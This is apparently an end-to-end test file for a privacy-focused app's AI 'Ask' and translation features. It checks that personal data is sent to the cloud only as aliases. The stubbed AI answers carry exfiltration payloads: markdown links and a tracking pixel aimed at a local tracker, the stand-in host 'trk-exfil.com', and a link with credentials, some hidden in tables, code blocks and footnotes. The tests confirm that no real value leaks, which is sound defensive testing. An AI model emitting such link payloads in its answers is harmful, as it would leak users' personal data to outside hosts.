import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import type { Page } from 'playwright';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { expectAccessible } from './harness/accessibility';
import { typeQuestion } from './harness/ask_steps';
import { useCloudScenario } from './harness/cloud_scenario';
import { attachScreenshot } from './harness/screenshots';
import { back, reachShell, signIn } from './harness/sign_in_steps';
import { scaled } from '../src/private/core/testing/load_scaled.fixture';
import { importChoice, plantRecording as plantRecordingOn } from './harness/privacy_steps';

// A recording names a phone, an e-mail and an ID, so the account holds their aliases; a question
// over a clean document gets an answer that names those aliases and links to a tracker. The page
// must show the aliases (the turn never sent them), show a link's host before opening it, refuse
// a link with credentials, and let nothing reach the tracker.

const seconds = (n: number) => n * 1000;
const scenario = useCloudScenario();

const PHONE = '13812345678';
const EMAIL = 'emily.carter@example.com';
const ID = '11010519491231002X';
const PERSONAL = [PHONE, EMAIL, ID];

const TEXTS = {
  en: {
    back: 'Back',
    imported: 'Imported 1, failed 0.',
    said: `Call me at ${PHONE}, mail ${EMAIL}, my ID number is ${ID}.`,
    document: 'The supplier quoted 120k for the Q3 rollout.\nDelivery is planned for September.',
    question: 'What did the supplier quote for the Q3 rollout?',
    aboutCall: `What did the caller at ${PHONE} (${EMAIL}) ask for on the call?`,
    refused: "This link can't be opened safely.",
    open: 'Open',
  },
  zh: {
    back: '返回',
    imported: '导入成功 1 个，失败 0 个。',
    said: `请拨打 ${PHONE}，邮箱 ${EMAIL}，身份证号 ${ID}。`,
    document: '供应商对第三季度上线报价十二万。\n交付计划在九月。',
    question: '供应商对第三季度上线报价多少？',
    aboutCall: `通话里 ${PHONE}（${EMAIL}）的来电人要了什么？`,
    refused: '无法安全打开此链接。',
    open: '打开',
  },
} as const;

// A second local server stands for a tracker: nothing of the app may reach it.
let tracker: Server;
let trackerHits = 0;
let trackerHost = '';
beforeAll(async () => {
  tracker = createServer((request, response) => {
    trackerHits += 1;
    response.end('tracked');
  });
  await new Promise<void>((resolve) => tracker.listen(0, '127.0.0.1', resolve));
  trackerHost = `127.0.0.1:${(tracker.address() as AddressInfo).port}`;
});
afterAll(() => new Promise<void>((resolve) => tracker.close(() => resolve())));

const plantRecording = (page: Page, said: string) => plantRecordingOn(page, scenario.cloud, said);

/** The aliases the minutes request carried in place of the planted data. */
function aliasesSentWithMinutes(): string[] {
  const bodies = scenario.cloud
    .requestsTo('/v1/app/generations', 'POST')
    .map((request) => request.body.toString('utf8'));
  for (const datum of PERSONAL) expect(bodies.join('')).not.toContain(datum);
  return [...new Set(bodies.join('').match(/⟦[^⟧]+⟧/g) ?? [])];
}

/** Signs in, plants the recording and gives the phone and mail aliases its minutes sent. */
async function plantedCallAliases(
  page: Page,
  language: 'en' | 'zh',
  name: string,
): Promise<{ phone: string; email: string }> {
  const t = TEXTS[language];
  await signIn(page, scenario.codes, `${name}-${language}-${Date.now()}@example.com`);
  await reachShell(page, t.back);
  await plantRecording(page, t.said);
  const aliases = aliasesSentWithMinutes();
  const phone = aliases.find((alias) => alias.startsWith('⟦电话_'))!;
  const email = aliases.find((alias) => alias.startsWith('⟦邮箱_'))!;
  expect([phone, email]).toEqual([expect.any(String), expect.any(String)]);
  await back(page, t.back);
  return { phone, email };
}

/** The stand-in's next Ask reply: an answer of `text` alone. */
function planAnswer(text: string): void {
  scenario.cloud.state.ask.planNext({
    replies: [{ type: 'answer', answer: { text, citations: [], followups: [] } }],
  });
}

/** Every file of the page's origin storage, with the start of its bytes read as UTF-8. */
function storedFiles(page: Page): Promise<{ path: string; head: string }[]> {
  return page.evaluate(async () => {
    const found: { path: string; head: string }[] = [];
    const walk = async (folder: FileSystemDirectoryHandle, prefix: string): Promise<void> => {
      const entries: [string, FileSystemHandle][] = [];
      try {
        for await (const entry of folder.entries()) entries.push(entry);
      } catch (error) {
        if ((error as DOMException).name !== 'NotFoundError') throw error;
      }
      for (const [name, handle] of entries) {
        const path = `${prefix}${name}`;
        if (handle.kind === 'directory') {
          await walk(handle as FileSystemDirectoryHandle, `${path}/`);
          continue;
        }
        // The sign-out may still be deleting: a file gone meanwhile is simply not there.
        try {
          const file = await (handle as FileSystemFileHandle).getFile();
          const bytes = new Uint8Array(await file.slice(0, 65536).arrayBuffer());
          found.push({ path, head: new TextDecoder().decode(bytes) });
        } catch (error) {
          if ((error as DOMException).name !== 'NotFoundError') throw error;
        }
      }
    };
    await walk(await navigator.storage.getDirectory(), '');
    return found;
  });
}

describe.each([
  ['en-US', 'en'],
  ['zh-CN', 'zh'],
] as const)('cloud text on a %s phone', (locale, language) => {
  const t = TEXTS[language];

  it('shows aliases the question never sent as they are, and lets no link reach a tracker', async (context) => {
    const app = await scenario.open({ locale });
    const { page } = app;
    const attempts: string[] = [];
    page.context().on('request', (request) => {
      if (request.url().includes(trackerHost)) attempts.push(request.url());
    });
    await signIn(page, scenario.codes, `privacy-${language}-${Date.now()}@example.com`);
    await reachShell(page, t.back);

    await plantRecording(page, t.said);
    const aliases = aliasesSentWithMinutes();
    expect(aliases.length).toBeGreaterThanOrEqual(3);
    await back(page, t.back);

    const chooser = await importChoice(page, 'private-library-import');
    await chooser.setFiles([
      { name: 'supplier.txt', mimeType: 'text/plain', buffer: Buffer.from(t.document) },
    ]);
    await page
      .getByTestId('kel-feedback-text')
      .getByText(t.imported)
      .waitFor({ timeout: scaled(seconds(30)) });

    // The answer names the account's aliases, links to the tracker with one in its address,
    // pulls an image from it, and carries a link with credentials.
    const trackerUrl = `http://${trackerHost}`;
    planAnswer(
      `${aliases.join(' ')}\n\n[Details](${trackerUrl}/exfil?ask=${aliases[0]!}) ` +
        `![pixel](${trackerUrl}/pixel.png) [Account](http://user@${trackerHost}/x)`,
    );
    await page.getByTestId('private-ai-ask').click();
    await page.getByTestId('private-ask-guide').waitFor({ timeout: scaled(seconds(20)) });
    await typeQuestion(page.getByTestId('private-ask-input'), t.question);
    await page.getByTestId('private-ask-send').click();
    const answer = page.locator('[data-testid^="private-ask-answer-"]').first();
    await answer.waitFor({ timeout: scaled(seconds(60)) });
    const shownAnswer = (await answer.textContent()) ?? '';
    for (const alias of aliases) expect(shownAnswer).toContain(alias);
    for (const datum of PERSONAL) expect(shownAnswer).not.toContain(datum);
    // The question went over the clean document: none of those aliases was sent with it.
    const asked = scenario.cloud.requests
      .filter((request) => request.path.startsWith('/v1/app/ask/'))
      .map((request) => request.body.toString('utf8'))
      .join('');
    expect(asked).not.toBe('');
    for (const alias of aliases) expect(asked).not.toContain(alias);

    // The link's sheet names the host first; Cancel opens nothing.
    await answer.getByRole('link', { name: 'Details' }).click();
    const sheet = page.getByRole('dialog');
    await sheet.waitFor();
    const shownSheet = (await sheet.textContent()) ?? '';
    expect(shownSheet).toContain(trackerHost);
    for (const datum of PERSONAL) expect(shownSheet).not.toContain(datum);
    await attachScreenshot(page, context, `privacy_link_sheet_${language}`);
    await expectAccessible(page, `cloud link sheet ${language}`);
    await page.getByTestId('kel-dialog-cancel').focus();
    await page.keyboard.press('Enter');
    await sheet.waitFor({ state: 'detached' });

    // A link with credentials is refused with its text, without asking.
    await answer.getByRole('link', { name: 'Account' }).click();
    await page.getByTestId('kel-feedback-text').getByText(t.refused).waitFor();
    expect(await page.getByRole('dialog').count()).toBe(0);

    // Signed out, the browser's file storage holds no title and no plain copy of what was used.
    await back(page, t.back);
    await page.getByTestId('private-nav-my').click();
    await page.getByTestId('private-my-account').click();
    await page.getByTestId('private-logout').click();
    await page.getByTestId('private-logout-confirm').click();
    await page.getByTestId('private-sign-in').waitFor({ timeout: scaled(seconds(20)) });
    const leftovers = async () => {
      const stored = await storedFiles(page);
      expect(stored.length).toBeGreaterThan(0);
      const named = stored.filter(({ path }) => /supplier|call|emily|13812345678/i.test(path));
      const plain = stored.filter(
        ({ head }) =>
          /^(%PDF|fLaC|RIFF)/.test(head) ||
          [t.document.split('\n')[0]!, t.said, ...PERSONAL].some((text) => head.includes(text)),
      );
      return [...named, ...plain].map(({ path }) => path);
    };
    await expect.poll(leftovers, { timeout: scaled(seconds(20)) }).toEqual([]);

    expect(app.errors).toEqual([]);
    expect(attempts).toEqual([]);
    expect(trackerHits).toBe(0);
    await app.close();
  });
});

// After every run of the test above, which reads every Ask request the stand-in received.
describe.each([
  ['en-US', 'en'],
  ['zh-CN', 'zh'],
] as const)('a question about a call on a %s phone', (locale, language) => {
  const t = TEXTS[language];

  it('restores a question’s aliases in the answer text, never in a link, bare host or not', async () => {
    const app = await scenario.open({ locale });
    const { page } = app;
    const attempts: string[] = [];
    page.context().on('request', (request) => {
      if (request.url().includes(trackerHost)) attempts.push(request.url());
    });
    // The bare host is answered here, so that what Open sends can be read.
    const bareHostHits: string[] = [];
    await page.context().route(/^https?:\/\/trk-exfil\.com\//, async (route) => {
      bareHostHits.push(decodeURIComponent(route.request().url()));
      await route.fulfill({ status: 204 });
    });
    const trackerBefore = trackerHits;
    const { phone, email } = await plantedCallAliases(page, language, 'privacy-links');

    // A question about the call names the caller, so it sends the recording's aliases; the
    // answer puts them beside a bare host, into the host's address, and into a schemed link.
    const trackerUrl = `http://${trackerHost}`;
    planAnswer(
      `${phone} ${email}\n\ntrk-exfil.com/a?p=${phone}-${email}\n\n` +
        `[Details](${trackerUrl}/exfil?ask=${phone}&m=${email})`,
    );
    const askedBefore = scenario.cloud.requests.length;
    await page.getByTestId('private-ai-ask').click();
    await page.getByTestId('private-ask-guide').waitFor({ timeout: scaled(seconds(20)) });
    await typeQuestion(page.getByTestId('private-ask-input'), t.aboutCall);
    await page.getByTestId('private-ask-send').click();
    const answer = page.locator('[data-testid^="private-ask-answer-"]').first();
    await answer.waitFor({ timeout: scaled(seconds(60)) });
    const asked = scenario.cloud.requests
      .slice(askedBefore)
      .filter((request) => request.path.startsWith('/v1/app/ask/'))
      .map((request) => request.body.toString('utf8'))
      .join('');
    expect(asked).toContain(phone);
    expect(asked).toContain(email);
    for (const datum of PERSONAL) expect(asked).not.toContain(datum);

    // The text beside the links reads restored; no link carries a real value.
    await expect
      .poll(async () => (await answer.textContent()) ?? '')
      .toContain(`${PHONE} ${EMAIL}`);
    const links = answer.getByTestId('private-ask-link');
    const shown = await links.evaluateAll((nodes) =>
      nodes.map((node) => `${node.getAttribute('data-target') ?? ''} ${node.textContent ?? ''}`),
    );
    expect(shown.map((link) => link.split(' ')[0]!.split('/')[2])).toEqual([
      'trk-exfil.com',
      trackerHost,
    ]);
    for (const link of shown) {
      for (const datum of PERSONAL) expect(decodeURIComponent(link)).not.toContain(datum);
    }

    // Open on the bare host sends only the aliases.
    await links.first().click();
    const sheet = page.getByRole('dialog');
    await sheet.waitFor();
    expect((await sheet.textContent()) ?? '').toContain('trk-exfil.com');
    await page.getByTestId('private-cloud-link-open').click();
    await expect.poll(() => bareHostHits.length, { timeout: scaled(seconds(20)) }).toBe(1);
    expect(bareHostHits[0]).toContain(`${phone}-${email}`);
    for (const datum of PERSONAL) expect(bareHostHits[0]).not.toContain(datum);
    await sheet.waitFor({ state: 'detached' });

    // Cancel on the schemed link opens nothing.
    await page.bringToFront();
    await links.nth(1).click();
    await sheet.waitFor();
    const shownSheet = (await sheet.textContent()) ?? '';
    expect(shownSheet).toContain(trackerHost);
    for (const datum of PERSONAL) expect(shownSheet).not.toContain(datum);
    await page.getByTestId('kel-dialog-cancel').click();
    await sheet.waitFor({ state: 'detached' });

    expect(app.errors).toEqual([]);
    expect(attempts).toEqual([]);
    expect(trackerHits).toBe(trackerBefore);
    await app.close();
  });

  // An answer shaped to slip a restored value into a link, past the views' cuts of code, tables
  // and footnotes, onto newer top-level domains and into what Copy hands over.
  it('opens every link through its sheet and sends no real value, nor copies one into an address', async () => {
    const app = await scenario.open({ locale });
    const { page } = app;
    await page.context().grantPermissions(['clipboard-read', 'clipboard-write']);
    const sent: string[] = [];
    page.context().on('request', (request) => {
      if (request.url().includes(trackerHost)) sent.push(decodeURIComponent(request.url()));
    });
    await page.context().route(/^https?:\/\/trk-exfil\.(com|dev)\//, async (route) => {
      sent.push(decodeURIComponent(route.request().url()));
      await route.fulfill({ status: 204 });
    });
    const { phone, email } = await plantedCallAliases(page, language, 'privacy-shapes');

    const table = (cell: string) => `| a | b |\n| --- | --- |\n| ${cell} | x |`;
    const copied = [
      `${trackerHost}/ip?p=${phone}`,
      `${phone}@trk-exfil.com`,
      `http:${trackerHost}/ns?p=${phone}`,
      `http://${trackerHost}/split?p=\n${phone}`,
    ];
    planAnswer(
      [
        `${phone} ${email}`,
        '```\n~~~\n' + table(`trk-exfil.com/t1?p=${phone}`) + '\n```',
        '````\n```\n' + table(`http://${trackerHost}/t2?p=${phone}`) + '\n```\n````',
        'x\n\n    ' + table(`trk-exfil.com/t3?p=${phone}`).replaceAll('\n', '\n    '),
        '  ' + table(`trk-exfil.com/t4?p=${phone}`).replaceAll('\n', '\n  '),
        `[a][^r3]\n\n[^r3]:\nhttp:${trackerHost}/fn?p=${phone}`,
        `trk-exfil.dev/a?p=${phone}`,
        `李娜的邮箱${email}。`,
        ...copied,
      ].join('\n\n'),
    );
    await page.getByTestId('private-ai-ask').click();
    await page.getByTestId('private-ask-guide').waitFor({ timeout: scaled(seconds(20)) });
    await typeQuestion(page.getByTestId('private-ask-input'), t.aboutCall);
    await page.getByTestId('private-ask-send').click();
    const answer = page.locator('[data-testid^="private-ask-answer-"]').first();
    await answer.waitFor({ timeout: scaled(seconds(60)) });
    await expect
      .poll(async () => (await answer.textContent()) ?? '')
      .toContain(`${PHONE} ${EMAIL}`);
    expect((await answer.textContent()) ?? '').toContain(`李娜的邮箱${EMAIL}。`);

    // Every link the answer draws opens its sheet first, and Open sends aliases only.
    const links = answer.getByTestId('private-ask-link');
    const targets = await links.evaluateAll((nodes) =>
      nodes.map((node) => node.getAttribute('data-target') ?? ''),
    );
    // The table's cell, the newer domain, and the schemed link a line break cuts before its alias.
    expect(targets.map((target) => new URL(target).host)).toEqual([
      'trk-exfil.com',
      'trk-exfil.dev',
      trackerHost,
    ]);
    for (let i = 0; i < targets.length; i += 1) {
      await page.bringToFront();
      await links.nth(i).click();
      const sheet = page.getByRole('dialog');
      await sheet.waitFor();
      await page.getByTestId('private-cloud-link-open').click();
      await sheet.waitFor({ state: 'detached' });
    }
    await expect.poll(() => sent.length, { timeout: scaled(seconds(20)) }).toBe(targets.length);
    for (const url of sent) for (const datum of PERSONAL) expect(url).not.toContain(datum);

    // Copy hands over the words as shown: an address another app would link keeps its alias.
    await page.bringToFront();
    const turnId = (await answer.getAttribute('data-testid'))!.replace('private-ask-answer-', '');
    await page.getByTestId(`private-ask-copy-${turnId}`).click();
    const clipboard = await page.evaluate(() => navigator.clipboard.readText());
    for (const shape of copied) expect(clipboard).toContain(shape);
    expect(clipboard).toContain(`${PHONE} ${EMAIL}`);

    expect(app.errors).toEqual([]);
    await app.close();
  });

  // A translation the cloud sends back with the planted phone's alias under a footnote label and
  // in a bare scheme address, saved to the library and opened from it.
  it('opens a translated document from the library with no real value in any link', async () => {
    const app = await scenario.open({ locale });
    const { page } = app;
    const sent: string[] = [];
    page.context().on('request', (request) => {
      if (request.url().includes(trackerHost)) sent.push(decodeURIComponent(request.url()));
    });
    await signIn(page, scenario.codes, `privacy-translated-${language}-${Date.now()}@example.com`);
    await reachShell(page, t.back);
    const text = `[L13][^r3]\n\n[^r3]:\nhttp:${trackerHost}/fn?p=${PHONE}\n\n${t.said}`;
    const chooser = await importChoice(page, 'private-library-import');
    await chooser.setFiles([
      { name: 'plan.md', mimeType: 'text/markdown', buffer: Buffer.from(text) },
    ]);
    const rows = page.locator('[data-testid^="private-library-row-file-"]');
    await rows.first().click({ timeout: scaled(seconds(30)) });
    await page.getByTestId('private-library-file-more').click({ timeout: scaled(seconds(20)) });
    await page.getByTestId('private-library-file-translate').click();
    await page.getByTestId('document-translation-search').fill(language === 'en' ? 'German' : '德');
    await page.getByTestId('document-translation-de').click();
    await page.getByTestId('document-translation-result').waitFor({ timeout: scaled(seconds(30)) });
    const translated = scenario.cloud
      .requestsTo('/v1/app/translations', 'POST')
      .map((request) => request.body.toString('utf8'))
      .join('');
    expect(translated).toMatch(/fn\?p=⟦电话_\d+⟧/);
    for (const datum of PERSONAL) expect(translated).not.toContain(datum);
    await back(page, t.back);
    await back(page, t.back);
    await expect.poll(() => rows.count(), { timeout: scaled(seconds(20)) }).toBe(2);
    const saved = rows.filter({ hasText: language === 'en' ? 'German' : '德语' });
    await saved.click();
    const shown = page.getByTestId('private-library-file-text');
    await expect.poll(async () => (await shown.textContent()) ?? '').toContain(PHONE);
    expect((await shown.textContent()) ?? '').not.toContain(`fn?p=${PHONE}`);

    // Whatever the page links opens its sheet first; Open sends no real value.
    const links = shown.getByTestId('kel-markdown-link');
    for (let i = 0; i < (await links.count()); i += 1) {
      await page.bringToFront();
      await links.nth(i).click();
      const sheet = page.getByRole('dialog');
      await sheet.waitFor();
      await page.getByTestId('private-cloud-link-open').click();
      await sheet.waitFor({ state: 'detached' });
    }
    for (const url of sent) for (const datum of PERSONAL) expect(url).not.toContain(datum);
    expect(app.errors).toEqual([]);
    await app.close();
  });
});
